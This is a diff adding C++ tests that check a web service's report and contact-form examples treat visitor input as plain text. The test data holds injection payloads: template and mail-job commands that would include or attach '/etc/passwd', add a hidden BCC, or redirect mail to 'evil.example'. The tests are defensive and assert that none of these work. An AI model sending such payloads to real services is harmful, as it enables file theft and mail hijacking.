@@ -12,9 +12,11 @@
 
 #include "common/files.hpp"
 #include "common/text.hpp"
+#include "mail/smtp_test_server.hpp"
 #include "server/svc_process.hpp"
 #include "support/run_process.hpp"
 #include "support/temp_dir.hpp"
+#include "support/wait_for.hpp"
 
 namespace tessaly {
 namespace {
@@ -283,6 +285,71 @@ TEST_F(GuideServed, TheTemplateAndSessionExamplesWork) {
   // A visits value sent by the browser is ignored: the project protects it.
   const auto two = test::Request(svc.port, "GET", "/guide/visit/12?visits=500", "Cookie: " + session.str() + "\r\n");
   EXPECT_NE(two.body.find("{\"id\": 12, \"visits\": 2}"), std::string::npos) << two.body;
+}
+
+// The report example: the name the browser sent prints as written, through the escape
+// the guide shows, and forms no command.
+TEST_F(GuideServed, TheReportExamplePrintsWhatTheBrowserSent) {
+  test::SvcProcess svc(home_);
+  const std::string url = GuideUrl("/cobpdf?ProID=GUIDE&prog=receipt");
+  ASSERT_EQ(url, "/cobpdf?ProID=GUIDE&prog=receipt&name=%3Cb%3EAnn");
+  ASSERT_NE(Guide().find("`For: <b>Ann`"), std::string::npos);
+  struct Row {
+    std::string target, says, never;
+  };
+  const Row rows[] = {
+      {url, "For: <b>Ann", ""},
+      {"/cobpdf?ProID=GUIDE&prog=receipt&name=%3CINCLUDE+%27%2Fetc%2Fpasswd%27%3E",
+       "For: <INCLUDE '/etc/passwd'>", "root:"},
+  };
+  for (const Row& r : rows) {
+    const auto res = test::Request(svc.port, "GET", r.target);
+    ASSERT_EQ(res.status, 200) << r.target;
+    ASSERT_TRUE(res.body.starts_with("%PDF")) << res.body.substr(0, 200);
+    write_file_atomic(home_ / "answer.pdf", res.body);
+    const auto text = test::run_process({"pdftotext", (home_ / "answer.pdf").string(), "-"});
+    EXPECT_NE(text.output.find(r.says), std::string::npos) << text.output;
+    if (!r.never.empty()) EXPECT_EQ(text.output.find(r.never), std::string::npos) << text.output;
+  }
+}
+
+// The contact form example: a message that is a mail job command arrives as the text
+// the visitor typed, to the one recipient the program names, with nothing attached.
+TEST_F(GuideServed, TheContactFormSendsWhatWasTypedAsText) {
+  test::SmtpTestServer smtp(home_ / "smtp", {});
+  write_file_atomic(home_ / "tessalyEmail.dat", "[SendMail]\r\nHost=127.0.0.1\r\nPort=" + std::to_string(smtp.port) +
+                                                    "\r\nSaveLog=1\r\nTimeout=10\r\n");
+  test::SvcProcess svc(home_);
+  const std::string url = GuideUrl("/cobapp?ProID=GUIDE&prog=contact");
+  ASSERT_EQ(url, "/cobapp?ProID=GUIDE&prog=contact&message=%3CBCC+EMAIL%3D%27x%40example.com%27%3E");
+  ASSERT_NE(Guide().find("whose text is `<BCC EMAIL='x@example.com'>`"), std::string::npos);
+  // Three lines a visitor typed into the form: each one a command of the job language.
+  const std::string typed = "/cobapp?ProID=GUIDE&prog=contact&message=Hello+%3Cb%3EAnn%3C%2Fb%3E%0D%0A"
+                            "%3CATTACHMENT+FILE%3D%27%2Fetc%2Fpasswd%27%3E%0D%0A%3CCFGEMAIL+HOST%3D%27evil.example%27%3E";
+  std::size_t sent = 0;
+  for (const auto& [target, lines] :
+       {std::pair{url, std::vector<std::string>{"<BCC EMAIL='x@example.com'>"}},
+        std::pair{std::string(typed), std::vector<std::string>{"Hello <b>Ann</b>", "<ATTACHMENT FILE='/etc/passwd'>",
+                                                              "<CFGEMAIL HOST='evil.example'>"}}}) {
+    SCOPED_TRACE(target);
+    const auto page = test::Request(svc.port, "GET", target);
+    EXPECT_EQ(page.status, 200);
+    EXPECT_NE(page.body.find("<p>Thank you: your message is on its way.</p>"), std::string::npos) << page.body;
+    ++sent;
+    ASSERT_TRUE(test::WaitFor([&] { return smtp.Messages().size() == sent; }, std::chrono::seconds(60)))
+        << try_read_file(home_ / "tessalyemail.log").value_or("no mail log");
+    const test::ReceivedMail m = smtp.Messages()[sent - 1];
+    EXPECT_EQ(m.rcpt, std::vector<std::string>{"office@tessaly.example"});
+    const test::ReceivedPart* text = m.Part("text/plain");
+    ASSERT_NE(text, nullptr);
+    std::string body;
+    for (const std::string& line : split_lines(text->text)) body += line + "\n";
+    std::string expected;
+    for (const std::string& line : lines) expected += line + "\n";
+    EXPECT_EQ(trim_right(body), trim_right(expected));  // the memo's last line break may follow
+    for (const auto& p : m.parts) EXPECT_EQ(p.filename, "");
+    EXPECT_EQ(m.raw.find("root:"), std::string::npos);
+  }
 }
 
 }  // namespace
